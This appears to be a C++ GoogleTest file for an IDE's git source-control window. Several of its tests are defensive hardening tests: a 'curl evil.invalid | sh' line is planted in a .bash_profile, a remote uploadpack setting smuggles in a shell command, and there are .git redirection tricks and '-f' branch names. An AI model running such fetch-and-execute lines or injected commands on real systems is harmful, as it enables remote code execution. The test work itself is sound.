// The source-control window offscreen over real repositories: its views,
// the two status lists, committing, branches, remotes and the history.
#include <gtest/gtest.h>

#include <QApplication>
#include <QComboBox>
#include <QLabel>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QTextEdit>
#include <QTreeWidget>

#include <functional>

#include "ide/shell/views/source_control_form.h"
#include "ide/shell/views/widget_utils.h"
#include "ide/support/log_recorder.h"
#include "ide/support/temp_project.h"
#include "ide/git/git_support.h"

namespace {

// Drives the source-control window offscreen against real git repositories: each test builds a
// TempProject, calls the form's slots directly, and then checks the two status lists, the branch
// list, the prompts, the console log and the repository itself, through TGitManager or raw git.
// Window gives every test a project with one code file, and it builds the form only when open() is
// called, so the repository can be prepared first. Files written after that only show up once
// Refresh is called. Work that runs in the background has to be waited for with WaitForBackground
// before anything is checked. Select matches rows by their trimmed first column, either the bare
// name or the name after "* ". That lets a test pick the current branch too, as the merge check
// does when it tries to merge the current branch into itself.
void Select(QTreeWidget* list, const QString& text) {
  list->clearSelection();
  for (int i = 0; i < list->topLevelItemCount(); ++i) {
    QTreeWidgetItem* item = list->topLevelItem(i);
    if (item->text(0).trimmed() == text || item->text(0).trimmed() == "* " + text) {
      item->setSelected(true);
      list->setCurrentItem(item);
    }
  }
}

// Members are destroyed in reverse order, so the form goes first, before the log recorder and the
// temporary project it reads from.
struct Window {
  TempProject project;
  LogRecorder log;
  std::unique_ptr<TSourceControlForm> form;
  Window() {
    // The file is written to disk and added to the model as a code node, so a fresh repository has
    // a tracked file to commit and list.
    project.write("Code/main.zrv", "one\n");
    project.model->AddCodeNode(project.path("Code/main.zrv"), 0);
  }
  TSourceControlForm& open() {
    // The form is built against the project's model as it stands at this moment. The view it
    // starts on reflects that state, which is why tests set up or damage the repository before
    // calling open().
    form = std::make_unique<TSourceControlForm>(*project.model);
    form->resize(700, 800);
    form->show();
    return *form;
  }
};

TEST(SourceControlForm, ViewsFollowTheProject) {
  Window window;
  // With no project name the form shows no view at all. Setting the name alone changes nothing
  // until ProjectChanged is called.
  window.project.model->ProjectName.clear();
  TSourceControlForm& form = window.open();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::None);
  window.project.model->ProjectName = "Demo";
  form.ProjectChanged();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::Init);

  // This both creates the repository and makes the first commit, so the commit count goes from
  // nothing to exactly 1.
  form.InitializeRepository();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::Main);
  EXPECT_EQ(TGitManager(window.project.dir()).GetCommitCount(), 1);
  EXPECT_TRUE(window.log.contains("First commit created successfully."));
  // Every tracked file is listed, clean ones as "Unmodified" under Unstaged.
  EXPECT_TRUE(Rows(form.stagedList()).isEmpty());
  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/main.zrv Unmodified"));
  // No remote yet: the remote commands are off, "Remote Config" is there.
  EXPECT_FALSE(form.button("Push")->isEnabled());
  EXPECT_FALSE(form.button("Remote Config")->isHidden());
}

TEST(SourceControlForm, InitialCommitOfAnEmptyProjectFails) {
  TempProject project;
  // The project folder is emptied and recreated, so the first commit has nothing to include. The
  // failure reaches the user as the first prompt, not as an exception.
  QDir(project.dir()).removeRecursively();
  QDir().mkpath(project.dir());
  TSourceControlForm form(*project.model);
  form.InitializeRepository();
  EXPECT_EQ(Text(project.prompter.texts().value(0)), "Error creating the initial commit. Check the console.");
}

TEST(SourceControlForm, StagingAndCommitting) {
  Window window;
  // The repository and its first commit exist before open(), so the form starts on the Main view
  // rather than Init.
  TGitManager(window.project.dir()).InitRepository();
  TGitManager(window.project.dir()).CreateInitialCommit("First commit");
  TSourceControlForm& form = window.open();
  window.project.write("Code/main.zrv", "two\n");
  window.project.write("Code/new.zrv", "new\n");
  // Without this Refresh the lists would still show the state from before the two writes.
  form.Refresh();
  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/main.zrv Modified"));
  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/new.zrv Untracked"));

  form.unstagedList()->clearSelection();
  form.StageSelected();  // nothing selected: nothing happens
  EXPECT_TRUE(Rows(form.stagedList()).isEmpty());
  Select(form.unstagedList(), "Code/new.zrv");
  form.StageSelected();
  EXPECT_EQ(Rows(form.stagedList()), QStringList{"Code/new.zrv Staged"});
  window.project.write("Code/new.zrv", "changed again\n");
  form.Refresh();
  // A staged file that is edited again stays in the staged list, but its status turns from
  // "Staged" to "Modified".
  EXPECT_EQ(Rows(form.stagedList()), QStringList{"Code/new.zrv Modified"});

  // The editor's first text is a message like any other.
  EXPECT_EQ(Text(form.commitMessage()->toPlainText()), "Briefly describe the changes made.");
  // A message of spaces only counts as empty and is refused with a prompt. Nothing is committed.
  form.commitMessage()->setPlainText("   ");
  form.CommitChanges();
  EXPECT_EQ(Text(window.project.prompter.texts().last()), "Please enter a commit message.");
  form.commitMessage()->setPlainText("Add new");
  form.CommitChanges();
  // A successful commit clears the editor. The second commit brings the count to 2.
  EXPECT_TRUE(form.commitMessage()->toPlainText().isEmpty());
  EXPECT_EQ(TGitManager(window.project.dir()).GetCommitCount(), 2);

  // StageAll moves the modified main.zrv into the staged list. UnstageSelected then returns it to
  // the unstaged list, with its status unchanged.
  form.StageAll();
  EXPECT_TRUE(Rows(form.stagedList()).contains("Code/main.zrv Modified"));
  Select(form.stagedList(), "Code/main.zrv");
  form.UnstageSelected();
  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/main.zrv Modified"));
}

TEST(SourceControlForm, BranchesRemotesAndHistory) {
  Window window;
  QString folder = window.project.dir();
  TGitManager git(folder);
  git.InitRepository();
  git.CreateInitialCommit("First commit");
  const QString main = git.GetCurrentBranch();
  TSourceControlForm& form = window.open();

  // The queued answer is the branch name given at NewBranch's prompt. The form switches to the new
  // branch and shows it in the combo box.
  window.project.prompter.answerText("topic");
  form.NewBranch();
  EXPECT_EQ(Text(git.GetCurrentBranch()), "topic");
  EXPECT_EQ(Text(form.branchCombo()->currentText()), "topic");
  window.project.write("Code/main.zrv", "topic work\n");
  // Committing through git directly leaves topic with main.zrv content that differs from the other
  // branch.
  git.StageFiles({"Code/main.zrv"});
  git.Commit("Topic work");

  // Switching with an edit the other branch would overwrite: refused, nothing lost.
  window.project.write("Code/main.zrv", "unsaved\n");
  form.Refresh();
  Select(form.branchList(), main);
  // The uncommitted edit would be overwritten by the switch, so the checkout is refused: the
  // branch and the file on disk both stay as they were.
  form.CheckoutSelectedBranch();
  EXPECT_EQ(Text(git.GetCurrentBranch()), "topic");
  EXPECT_EQ(window.project.read("Code/main.zrv"), "unsaved\n");
  // Putting back the committed text leaves a clean tree, so the next switch can go through.
  window.project.write("Code/main.zrv", "topic work\n");

  QStringList reloaded;
  // After a switch the handler receives the files the switch changed, here just main.zrv, so open
  // editors can reload them.
  form.setChangedFilesHandler([&](const QStringList& files) { reloaded = files; });
  form.Refresh();
  Select(form.branchList(), main);
  form.CheckoutSelectedBranch();
  EXPECT_EQ(Text(git.GetCurrentBranch()), Text(main));
  EXPECT_EQ(reloaded, QStringList{"Code/main.zrv"});

  // Merging: never a branch into itself; with a Yes the merge runs in the background.
  Select(form.branchList(), main);
  // The current branch is selected here. Its row carries the "* " mark that Select also accepts.
  form.MergeBranch();
  EXPECT_EQ(Text(window.project.prompter.texts().last()), "You cannot merge a branch into itself.");
  Select(form.branchList(), "topic");
  // The Yes answers the confirmation. The merge runs in the background, so the file is read only
  // after WaitForBackground.
  window.project.prompter.answerYes();
  form.MergeBranch();
  WaitForBackground(form);
  EXPECT_EQ(window.project.read("Code/main.zrv"), "topic work\n");

  // A remote: a bad address is refused, a local bare repository is pushed to.
  const QString bare = window.project.root() + "/remote.git";
  // The bare repository sits in the root, outside the project folder, so it never appears in the
  // project's own status.
  Git(window.project.root(), {"init", "--bare", bare});
  form.ShowRemoteConfig();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::AddRemote);
  // An ftp address is refused before anything is run.
  form.remoteUrl()->setText("ftp://host/repo");
  form.ConnectAndPush();
  EXPECT_EQ(Text(window.project.prompter.texts().last()), "Please enter a valid repository URL");
  // The same path padded with spaces is accepted, so the address is trimmed before it is used.
  form.remoteUrl()->setText("  " + bare + "  ");
  form.ConnectAndPush();
  WaitForBackground(form);
  // The new remote has no tracking branch yet, so the push is logged as an initial push of the
  // current branch.
  EXPECT_TRUE(window.log.contains("No hay rama de seguimiento. Realizando push inicial para \"" + main + "\"..."));
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::Main);
  // Once a remote exists, Push is enabled and the Remote Config button is hidden.
  EXPECT_TRUE(form.button("Push")->isEnabled());
  EXPECT_TRUE(form.button("Remote Config")->isHidden());

  // A remote branch with a '/' in its name is deleted from its own remote.
  Git(folder, {"push", "origin", "topic:feature/x"});
  form.Fetch();
  WaitForBackground(form);
  Select(form.branchList(), "origin/feature/x");
  window.project.prompter.answerYes();
  // The prompt names remote "origin" and branch "feature/x", so the name is split after the
  // remote's part rather than at its last slash.
  form.DeleteRemoteBranch();
  EXPECT_TRUE(window.project.prompter.prompts().back().text.endsWith(
      "Are you sure you want to delete the branch \"feature/x\" from remote \"origin\"?"));
  WaitForBackground(form);
  EXPECT_TRUE(Git(bare, {"branch", "--list", "feature/x"}).isEmpty());
  Select(form.branchList(), "topic");
  // A local branch is refused with a prompt and nothing is deleted.
  form.DeleteRemoteBranch();
  EXPECT_EQ(Text(window.project.prompter.texts().last()), "This option is only available for remote branches.");

  // The history: newest first, a lane for each commit, details on selection.
  form.ShowHistoryView();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::History);
  // Exactly two commits appear, so the earlier merge added no commit of its own.
  ASSERT_EQ(form.historyTree()->topLevelItemCount(), 2);
  EXPECT_EQ(Text(form.historyTree()->topLevelItem(0)->text(2)), "Topic work");
  EXPECT_EQ(Text(form.commitCountLabel()->text()), "Total Commits: 2");
  EXPECT_EQ(Text(form.branchLabel()->text()), Text("Branch: " + main));
  // The Branch column starts at zero width.
  EXPECT_EQ(form.historyTree()->columnWidth(1), 0);  // "Branch" hidden until widened
  // Selecting a commit fills in its details and the list of files it changed.
  form.historyTree()->setCurrentItem(form.historyTree()->topLevelItem(0));
  EXPECT_TRUE(form.commitInfo()->toPlainText().startsWith("Commit: "));
  ASSERT_EQ(form.changedFilesList()->topLevelItemCount(), 1);
  EXPECT_EQ(Text(form.changedFilesList()->topLevelItem(0)->text(0)), "Code/main.zrv");
  form.button("Back")->click();
  EXPECT_EQ(form.currentView(), TSourceControlForm::View::Main);
}

// --- a project received from someone else -------------------------------------

// The files a project keeps owner-only (passwords, API keys), where its tools
// write them: none may reach a commit unless the user stages it by name.
const QStringList kOwnerOnlyFiles = {"Build/Deploy/littlefs.bin", "Build/Flash/boot.cfg", "Code/boot.cfg",
                                     "Config/ESP32/device_profiles.json", "Config/windows.cfg"};

// The list is taken by value and sorted, so the order of git's output does not matter to the
// comparison.
QStringList Sorted(QStringList list) {
  list.sort();
  return list;
}

// git check-ignore -q exits with 0 only when the path is ignored. Any other exit code, including
// one caused by an error, reads as not ignored.
bool IsIgnored(const QString& folder, const QString& path) {
  QStringList output, errors;
  return RunProcessCapture("git", {"check-ignore", "-q", path}, folder, output, errors) == 0;
}

// Made without the wizard's git option, or received: no .gitignore, or one
// that does not list the owner-only files.
TEST(SourceControlForm, InitializeRepositoryCommitsNoOwnerOnlyFile) {
  // Two cases: the empty string writes no .gitignore at all, and "*.tmp\n" is a project's own file
  // that lists none of the owner-only files.
  for (const char* ownIgnore : {"", "*.tmp\n"}) {
    SCOPED_TRACE(ownIgnore);
    Window window;
    const QString dir = window.project.dir();
    for (const QString& path : kOwnerOnlyFiles) window.project.write(path, "wifi_password=secret\n");
    if (*ownIgnore != '\0') window.project.write(".gitignore", ownIgnore);
    TSourceControlForm& form = window.open();
    form.InitializeRepository();
    ASSERT_EQ(form.currentView(), TSourceControlForm::View::Main);
    // Only these three files reach the first commit. In both cases that includes a .gitignore, and
    // none of the five owner-only files.
    EXPECT_EQ(Text(Sorted(Git(dir, {"ls-files"})).join(' ')), ".gitignore Code/main.zrv Demo.zpr");
    // The skipped files are logged in kOwnerOnlyFiles' order, joined with ", ", as a single line.
    EXPECT_TRUE(window.log.contains("Left out of the commit (they hold passwords): " + kOwnerOnlyFiles.join(", ") + "\n"));
    if (*ownIgnore != '\0') {
      // The project's own .gitignore is left byte for byte, so the owner-only files are kept out
      // without editing it.
      EXPECT_EQ(window.project.read(".gitignore"), ownIgnore);  // the project's own stays as it is
    } else {
      // The wizard's .gitignore, written before the repository was made.
      for (const QString& path : kOwnerOnlyFiles) EXPECT_TRUE(IsIgnored(dir, path)) << Text(path);
      EXPECT_TRUE(window.log.contains("Created .gitignore.\n"));
    }
  }
}

TEST(SourceControlForm, StageAllLeavesOwnerOnlyFilesToTheUser) {
  Window window;
  const QString dir = window.project.dir();
  TGitManager(dir).InitRepository();
  TGitManager(dir).CreateInitialCommit("First commit");
  // These files are written after the first commit, so they start out untracked, next to one
  // ordinary new file.
  for (const QString& path : kOwnerOnlyFiles) window.project.write(path, "mqtt_password=secret\n");
  window.project.write("Code/new.zrv", "new\n");
  TSourceControlForm& form = window.open();
  form.StageAll();
  // Only the ordinary file is staged. All five owner-only files stay out and are logged by name.
  EXPECT_EQ(Git(dir, {"diff", "--cached", "--name-only"}), QStringList{"Code/new.zrv"});
  EXPECT_TRUE(window.log.contains("Left out of Stage All (they hold passwords): " + kOwnerOnlyFiles.join(", ") + "\n"));
  EXPECT_EQ(Rows(form.stagedList()), QStringList{"Code/new.zrv Staged"});
  // Staging one by name stays the user's choice.
  Select(form.unstagedList(), "Config/windows.cfg");
  // Staging by name goes through even for an owner-only file.
  form.StageSelected();
  EXPECT_EQ(Git(dir, {"diff", "--cached", "--name-only"}), QStringList({"Code/new.zrv", "Config/windows.cfg"}));
}

// Two remotes, each naming a program to run in place of git-upload-pack.
// "git fetch --all" starts a fetch per remote, and none of them is told which
// program to use.
TEST(SourceControlForm, FetchAndPullRunNoProgramTheRemotesName) {
  Window window;
  const QString dir = window.project.dir();
  // The returned name is the branch created by the first commit, used wherever the tests need the
  // default branch.
  const QString main = InitWithFirstCommit(dir);
  const QString marker = window.project.root() + "/ran-";
  for (const QString name : {"one", "two"}) {
    const QString bare = window.project.root() + "/" + name + ".git";
    Git(window.project.root(), {"init", "-q", "--bare", bare});
    Git(dir, {"remote", "add", name, bare});
    // The push gives each remote the default branch and a copy named "old". Deleting "old" and
    // creating "fresh-NAME" in the bare repository means a fetch must add one branch and prune the
    // other.
    Git(dir, {"push", "-q", name, main, main + ":old"});
    // The configured command would create a marker file before running git-upload-pack, so a
    // marker on disk would show that the program was run.
    Git(dir, {"config", "remote." + name + ".uploadpack", "touch '" + marker + name + "'; git-upload-pack"});
    Git(bare, {"branch", "-D", "old"});
    Git(bare, {"branch", "fresh-" + name, main});
  }
  // An upstream on the second remote gives Pull a branch to follow.
  Git(dir, {"branch", "--set-upstream-to=two/" + main});
  TSourceControlForm& form = window.open();
  form.Fetch();
  WaitForBackground(form);
  EXPECT_TRUE(window.log.contains("Operación \"fetch\" completada con éxito."));
  const QStringList rows = Rows(form.branchList());
  for (const QString name : {"one", "two"}) {
    EXPECT_TRUE(rows.contains("  " + name + "/fresh-" + name + " Remote")) << Text(rows.join('|'));
    EXPECT_FALSE(rows.contains("  " + name + "/old Remote")) << Text(rows.join('|'));  // pruned
  }
  form.Pull();
  WaitForBackground(form);
  EXPECT_TRUE(window.log.contains("Operación \"pull\" completada con éxito."));
  // Neither marker exists, so neither fetch nor pull ran the configured programs.
  for (const QString name : {"one", "two"}) EXPECT_FALSE(QFileInfo::exists(marker + name)) << Text(name);
}

// core.worktree points out of the project: git would write the branch's
// files there.
TEST(SourceControlForm, SwitchingBranchWritesOnlyInTheProject) {
  Window window;
  const QString dir = window.project.dir();
  const QString main = InitWithFirstCommit(dir);
  // The .bash_profile is committed only on dev, so switching to dev writes it into the working
  // tree.
  Git(dir, {"checkout", "-q", "-b", "dev"});
  window.project.write(".bash_profile", "curl evil.invalid | sh\n");
  Git(dir, {"add", ".bash_profile"});
  Git(dir, {"commit", "-q", "-m", "Profile"});
  Git(dir, {"checkout", "-q", main});
  const QString outside = window.project.root() + "/home";
  QDir().mkpath(outside);
  // A relative core.worktree is taken from the .git folder, so "../../home" reaches the home
  // folder made just above, outside the project.
  Git(dir, {"config", "core.worktree", "../../home"});

  TSourceControlForm& form = window.open();
  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/main.zrv Unmodified"));
  Select(form.branchList(), "dev");
  form.CheckoutSelectedBranch();
  EXPECT_TRUE(window.log.contains("Branch switch completed."));
  // The outside folder stays empty, hidden files included. The branch's files land in the project
  // instead.
  EXPECT_TRUE(QDir(outside).isEmpty(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot));
  EXPECT_EQ(window.project.read(".bash_profile"), "curl evil.invalid | sh\n");
  EXPECT_EQ(window.project.read("Code/main.zrv"), "one\n");
}

// A .git that leads git to another folder: a link to another repository, a
// file naming one ("gitdir: ..."), or a folder sharing another's files.
TEST(SourceControlForm, AGitFolderThatLeadsElsewhereIsRefused) {
  // Each refusal text holds %1, which is filled in with the project folder below.
  const std::pair<const char*, QString> cases[] = {
      {"link", "Refused: \"%1/.git\" is a symbolic link. Git works on the project's own .git folder only."},
      {"gitdir file", "Refused: \"%1/.git\" is not a folder (it sends git to another folder). Git works on the "
                      "project's own .git folder only."},
      {"commondir", "Refused: \"%1/.git/commondir\" makes git use another repository's files. Git works on the "
                    "project's own .git folder only."},
  };
  for (const auto& [kind, text] : cases) {
    SCOPED_TRACE(kind);
    Window window;
    const QString dir = window.project.dir();
    const QString other = window.project.root() + "/other";
    QDir().mkpath(other);
    Git(other, {"init", "-q"});
    Git(other, {"commit", "-q", "--allow-empty", "-m", "Theirs"});
    if (std::string(kind) == "link") {
      // The project's .git becomes a symbolic link to the other repository's .git.
      ASSERT_TRUE(QFile::link(other + "/.git", dir + "/.git"));
    } else if (std::string(kind) == "gitdir file") {
      // A .git file with a gitdir line would send git to the other repository.
      window.project.write(".git", ("gitdir: " + other + "/.git\n").toUtf8());
    } else {
      Git(dir, {"init", "-q"});
      // A real repository whose commondir file names the other repository's .git folder.
      window.project.write(".git/commondir", (other + "/.git\n").toUtf8());
    }
    const QString refusal = text.arg(dir);
    TSourceControlForm& form = window.open();
    // The form stays on Init, with its Initialize button disabled, rather than using the other
    // repository.
    EXPECT_EQ(form.currentView(), TSourceControlForm::View::Init);
    EXPECT_FALSE(form.button("Initialize Repository")->isEnabled());
    // A line of its own, in the console as in git's errors.
    EXPECT_TRUE(window.log.contains(refusal + "\n")) << Text(window.log.texts().join('\n'));
    window.log.clear();
    // TGitManager refuses on its own as well, returns false, and logs the same line.
    EXPECT_FALSE(TGitManager(dir).CreateBranch("topic"));
    EXPECT_TRUE(window.log.contains(refusal + "\n"));
    form.Fetch();
    WaitForBackground(form);
    // The fetch ends in the error code -1 being logged, and the other repository gains no branch.
    EXPECT_TRUE(window.log.contains("Operación \"fetch\" finalizada con errores (código: -1)."));
    EXPECT_EQ(Git(other, {"branch", "--list", "topic"}), QStringList());
  }
}

// Branch names that begin with '-' (a received repository may carry any ref):
// "git checkout -f" would throw the user's edits away.
TEST(SourceControlForm, NamesBeginningWithADashAreNeverOptions) {
  Window window;
  const QString dir = window.project.dir();
  const QString main = InitWithFirstCommit(dir);
  const QString bare = window.project.root() + "/remote.git";
  Git(window.project.root(), {"init", "-q", "--bare", bare});
  Git(dir, {"remote", "add", "origin", bare});
  // update-ref creates both a local branch and a remote-tracking branch named "-f" pointing at
  // HEAD, a name the form must never pass as an option.
  Git(dir, {"update-ref", "refs/heads/-f", "HEAD"});
  Git(dir, {"update-ref", "refs/remotes/origin/-f", "HEAD"});
  // An uncommitted edit that a forced checkout would throw away.
  window.project.write("Code/main.zrv", "unsaved edit\n");
  TSourceControlForm& form = window.open();
  // For every command this refusal must be the only prompt shown.
  const QString refusal = "The name \"-f\" begins with '-': git would read it as an option. Nothing was run.";

  const std::pair<const char*, std::function<void()>> commands[] = {
      {"switch from the list", [&] { Select(form.branchList(), "-f"); form.CheckoutSelectedBranch(); }},
      {"switch from the combo box", [&] { form.BranchChosen(form.branchCombo()->findText("-f")); }},
      {"delete", [&] { Select(form.branchList(), "-f"); form.DeleteLocalBranch(); }},
      {"merge", [&] { Select(form.branchList(), "-f"); form.MergeBranch(); }},
      {"delete remote", [&] { Select(form.branchList(), "origin/-f"); form.DeleteRemoteBranch(); }},
      {"push the current branch", [&] {
         // HEAD is pointed at the "-f" branch so that Push works on it as the current branch, then
         // put back on the default branch before the checks.
         Git(dir, {"symbolic-ref", "HEAD", "refs/heads/-f"});
         form.Push();
         WaitForBackground(form);
         Git(dir, {"symbolic-ref", "HEAD", "refs/heads/" + main});
       }},
  };
  for (const auto& [what, command] : commands) {
    SCOPED_TRACE(what);
    window.log.clear();
    window.project.prompter.clear();
    // Refresh before each command so that the lists and the combo box hold the "-f" rows.
    form.Refresh();
    command();
    WaitForBackground(form);
    EXPECT_EQ(Text(window.project.prompter.texts().join('\n')), Text(refusal));
    EXPECT_EQ(window.project.read("Code/main.zrv"), "unsaved edit\n");
    EXPECT_EQ(Text(TGitManager(dir).GetCurrentBranch()), Text(main));
    // The "-f" branch still resolves to exactly one line, so it was neither deleted nor renamed.
    EXPECT_EQ(Git(dir, {"rev-parse", "--verify", "-q", "refs/heads/-f"}).size(), 1);
    for (const QString& line : window.log.texts()) {
      // No switch and no git operation may report completion.
      EXPECT_FALSE(line == "Branch switch completed." || line.startsWith("Operación ")) << Text(line);
    }
  }
  // The bare remote has no refs at all, so the push of "-f" never ran.
  EXPECT_TRUE(Git(bare, {"for-each-ref"}).isEmpty());  // nothing was pushed
}

// With ZORV_SCREENSHOT_DIR set (scripts/screenshots/source_control.sh): the
// working view with staged and unstaged files, and the history of a side
// branch merged back, a commit selected.
TEST(SourceControlForm, Screenshot) {
  const QString folder = qEnvironmentVariable("ZORV_SCREENSHOT_DIR");
  // Without the variable the test is skipped, so ordinary runs write no images.
  if (folder.isEmpty()) GTEST_SKIP() << "no ZORV_SCREENSHOT_DIR";
  ApplyDarkTheme(*qApp);
  Window window;
  const QString dir = window.project.dir();
  const QString main = InitWithFirstCommit(dir);
  // Writes a file, stages it and commits it with the given message, all in one step.
  const auto commit = [&](const QString& file, const QByteArray& text, const QString& message) {
    window.project.write(file, text);
    Git(dir, {"add", file});
    Git(dir, {"commit", "-q", "-m", message});
  };
  commit("Code/player.zrv", "class Player\nend\n", "Player class");
  Git(dir, {"checkout", "-q", "-b", "enemies"});
  commit("Code/enemy.zrv", "class Enemy\nend\n", "Enemy class");
  commit("Code/enemy.zrv", "class Enemy\n  var speed = 2\nend\n", "Enemies walk");
  Git(dir, {"checkout", "-q", main});
  commit("Code/main.zrv", "two\n", "Title screen");
  // --no-ff forces a merge commit even where a fast-forward would do, so the history shows the
  // side branch joining back.
  Git(dir, {"merge", "-q", "--no-ff", "-m", "Merge branch 'enemies'", "enemies"});
  Git(dir, {"tag", "v0.1"});
  // This leaves a modified tracked file, a staged new file and an untracked image, one for each
  // kind of row in the working view.
  window.project.write("Code/main.zrv", "three\n");
  window.project.write("Code/level.zrv", "var level = 1\n");
  Git(dir, {"add", "Code/level.zrv"});
  window.project.write("Images/title.png", "png");

  TSourceControlForm& form = window.open();
  form.resize(760, 720);
  form.commitMessage()->setPlainText("Level counter");
  // Pending events are processed so that the layout and the lists are drawn before the picture is
  // taken.
  QApplication::processEvents();
  ASSERT_TRUE(SaveWidgetPicture(&form, QDir(folder).filePath("source_control.png")));
  form.ShowHistoryView();
  // A commit is selected so that the history picture includes its details and changed files.
  form.historyTree()->setCurrentItem(form.historyTree()->topLevelItem(2));
  QApplication::processEvents();
  ASSERT_TRUE(SaveWidgetPicture(&form, QDir(folder).filePath("source_control_history.png")));
}

}  // namespace
